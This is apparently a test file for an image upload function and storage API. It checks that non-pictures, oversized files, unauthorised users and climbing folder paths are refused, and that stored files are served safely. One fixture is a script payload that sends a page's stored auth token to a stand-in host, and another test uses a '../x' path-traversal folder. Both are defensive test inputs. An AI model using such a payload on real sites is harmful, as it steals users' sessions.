/*
 * Exercises both ways a picture gets into the fake backend: the optimizeImage function, called
 * over backend.fetch with a multipart form, and the storage API, called through the client. Each
 * test calls setup for its own backend, a client and, when a user is named, a signed-in token. The
 * same refused files go down both paths, so the two must agree on what a picture is. Results are
 * checked in the answer and in backend.objects, whose keys are the bucket followed by the path, to
 * show what was stored or that nothing was.
 */
import { clientOf } from '../../test/backendClient';
import { IMAGE_BYTES } from '../../test/fakes/imagePicker';
import { createFakeBackend } from '../core';
import { install } from './storage';

const MEMBER = 'u-member';
const GUESTLIKE = 'u-noprofile';

/**
 * MEMBER has a live user_profiles row, while GUESTLIKE can sign in but has no profile, which is
 * what the 403 case needs. With null nobody signs in and the token stays null.
 */
async function setup(as: string | null) {
  const backend = createFakeBackend({
    users: [{ id: MEMBER }, { id: GUESTLIKE }],
    identities: { 'tok-m': MEMBER, 'tok-g': GUESTLIKE },
    tables: { user_profiles: [{ id: MEMBER, role: 'MEMBER', deleted: false }] },
  });
  install(backend);
  const client = clientOf(backend);
  let token: string | null = null;
  if (as) {
    const { data } = await client.auth.signInWithIdToken({ provider: 'google', token: as === MEMBER ? 'tok-m' : 'tok-g' });
    token = data.session?.access_token ?? null;
  }
  return { backend, client, token };
}

const HTML = new TextEncoder().encode("<script>fetch('//x.test/?' + localStorage['auth-storage'])</script>");
const TEXT = new TextEncoder().encode('not a picture');
/** A PNG of 20 MB: only its first bytes are a picture's. */
const huge = () => {
  // 20 * 1024 * 1024 gives 20,971,520 zero bytes, over the 10 MB limit. The PNG bytes are copied
  // to the start so that the type check would pass and size alone is the ground for refusal.
  const bytes = new Uint8Array(20 * 1024 * 1024);
  bytes.set(IMAGE_BYTES.png());
  return bytes;
};

/**
 * The defaults form an upload that is accepted for MEMBER, so a test overrides just the argument
 * it is about.
 */
function form(type = 'image/webp', bucket = 'post-images', folder = 'images', bytes: Uint8Array = IMAGE_BYTES.webp(), name = 'a.webp') {
  const body = new FormData();
  body.append('file', new File([new Uint8Array(bytes)], name, { type }), name);
  body.append('bucket', bucket);
  body.append('folder', folder);
  return body;
}

/** Files the buckets never take, whatever type they declare. */
const REFUSED_FILES: [string, Uint8Array, string, string][] = [
  ['an HTML page', HTML, 'text/html', 'x.html'],
  ['a text named .png', TEXT, 'image/png', 'x.png'],
  ['an empty file', new Uint8Array(0), 'image/png', 'x.png'],
  ['a picture of 20 MB', huge(), 'image/png', 'x.png'],
];

/**
 * A null token leaves the authorization header out altogether, rather than sending an empty one.
 */
const post = (backend: ReturnType<typeof createFakeBackend>, token: string | null, body: FormData) =>
  backend.fetch('http://127.0.0.1:54321/functions/v1/optimizeImage', { method: 'POST', headers: token ? { authorization: `Bearer ${token}` } : {}, body });

describe('optimizeImage', () => {
  it('stores the file under the bucket and folder and answers its address and size', async () => {
    const { backend, token } = await setup(MEMBER);
    const res = await post(backend, token, form());
    expect(res.status).toBe(200);
    const { publicUrl, sizeKB } = await res.json();
    // The name is the folder, a millisecond timestamp, a base 36 random part and the extension of
    // the detected type, so the test can match its shape but not its exact value.
    expect(publicUrl).toMatch(/^http:\/\/127\.0\.0\.1:54321\/storage\/v1\/object\/public\/post-images\/images\/\d+_[0-9a-z]+\.webp$/);
    // The size is bytes / 1024 without rounding, so 1,536 bytes would answer 1.5; hence the
    // comparison for closeness.
    expect(sizeKB).toBeCloseTo(IMAGE_BYTES.webp().length / 1024);
    const key = publicUrl.split('/object/public/')[1];
    expect(backend.objects.get(key)).toMatchObject({ contentType: 'image/webp', owner: MEMBER, size: IMAGE_BYTES.webp().length });
    // The public address is read with no token.
    const served = await backend.fetch(publicUrl);
    expect(new Uint8Array(await served.arrayBuffer())).toEqual(IMAGE_BYTES.webp());
  });

  it('names and types a picture by its bytes, not by what it declares', async () => {
    const { backend, token } = await setup(MEMBER);
    // Declared type and name both say WebP while the bytes are JPEG, so the .jpg ending below can
    // come from the bytes alone.
    const res = await post(backend, token, form('image/webp', 'post-images', 'images', IMAGE_BYTES.jpeg(), 'a.webp'));
    const { publicUrl } = await res.json();
    expect(publicUrl).toMatch(/\.jpg$/);
    expect((await backend.fetch(publicUrl)).headers.get('content-type')).toBe('image/jpeg');
  });

  it.each(REFUSED_FILES)('refuses %s', async (_n, bytes, type, name) => {
    const { backend, token } = await setup(MEMBER);
    const res = await post(backend, token, form(type, 'post-images', 'images', bytes, name));
    // The status differs by file: 400 for the empty one, 413 for the large one, 415 for the two
    // that are no picture.
    expect(res.status).toBeGreaterThanOrEqual(400);
    expect(backend.objects.size).toBe(0);
  });

  // The statuses follow the order of the handler's checks: no user gives 401 before the form is
  // read, and '../x' gives 400 because dots are outside the allowed folder characters. The two 403
  // cases pass those checks and are refused by putObject, whose refusal the function turns into
  // 403.
  it.each([
    ['without a session', null, form(), 401],
    ['for an account without a live profile', GUESTLIKE, form(), 403],
    ['into the banner bucket for a member', MEMBER, form('image/webp', 'halvmark-banner-images'), 403],
    ['into a folder that climbs out', MEMBER, form('image/webp', 'post-images', '../x'), 400],
  ])('refuses an upload %s', async (_n, who, body, status) => {
    const { backend, token } = await setup(who);
    const res = await post(backend, who ? token : null, body);
    expect(res.status).toBe(status);
    expect(backend.objects.size).toBe(0);
  });
});

describe('storage objects', () => {
  const signedIn = async () => {
    const { backend, client } = await setup(MEMBER);
    return { backend, bucket: client.storage.from('post-images') };
  };

  // The fourth value of each row, the file name, is not used here: every file goes to
  // images/x.png, so a picture's path does not help it in.
  it.each(REFUSED_FILES)('refuse %s through the storage API', async (_n, bytes, type) => {
    const { backend, bucket } = await signedIn();
    // slice copies the bytes into a buffer of exactly their length; the buffer behind a view can
    // be longer than the view.
    const { error } = await bucket.upload('images/x.png', bytes.slice().buffer, { contentType: type, upsert: false });
    expect(error).not.toBeNull();
    expect(backend.objects.size).toBe(0);
  });

  it('serve a stored picture as what its bytes are, never to be sniffed or run as a page', async () => {
    const { backend, bucket } = await signedIn();
    // The upload succeeds although path and declared type both say HTML, because the bytes are a
    // PNG. The path is kept and the type is corrected.
    expect((await bucket.upload('images/p.html', IMAGE_BYTES.png().buffer, { contentType: 'text/html', upsert: false })).error).toBeNull();
    const served = await backend.fetch(bucket.getPublicUrl('images/p.html').data.publicUrl);
    // nosniff tells a browser to keep to the declared type, and the sandbox policy below confines
    // the response if it is opened as a document.
    expect([served.status, served.headers.get('content-type'), served.headers.get('x-content-type-options')]).toEqual([200, 'image/png', 'nosniff']);
    expect(served.headers.get('content-security-policy')).toContain('sandbox');
  });

  it('are never overwritten, and go only with their owner or staff', async () => {
    const { backend, client } = await setup(MEMBER);
    const bucket = client.storage.from('post-thumbnails');
    const picture = () => IMAGE_BYTES.webp().buffer;
    expect((await bucket.upload('thumbs/a.webp', picture(), { contentType: 'image/webp', upsert: false })).error).toBeNull();
    expect((await bucket.upload('thumbs/a.webp', picture(), { contentType: 'image/webp', upsert: false })).error?.message).toBe('The resource already exists');
    // Asking for upsert does not get round the rule: an existing path is refused with it too.
    expect((await bucket.upload('thumbs/a.webp', picture(), { contentType: 'image/webp', upsert: true })).error).not.toBeNull();
    // Written straight into the store, past the upload rules, to get an object that belongs to
    // somebody else.
    backend.objects.set('post-thumbnails/thumbs/other.webp', { body: 'x', contentType: 'image/webp', owner: 'someone' });
    // A mixed removal is no error: the object of the other owner is skipped, and the answer names
    // just what was removed.
    const { data } = await bucket.remove(['thumbs/other.webp', 'thumbs/a.webp']);
    expect(data?.map((d) => d.name)).toEqual(['thumbs/a.webp']);
    expect([...backend.objects.keys()]).toEqual(['post-thumbnails/thumbs/other.webp']);
  });
});
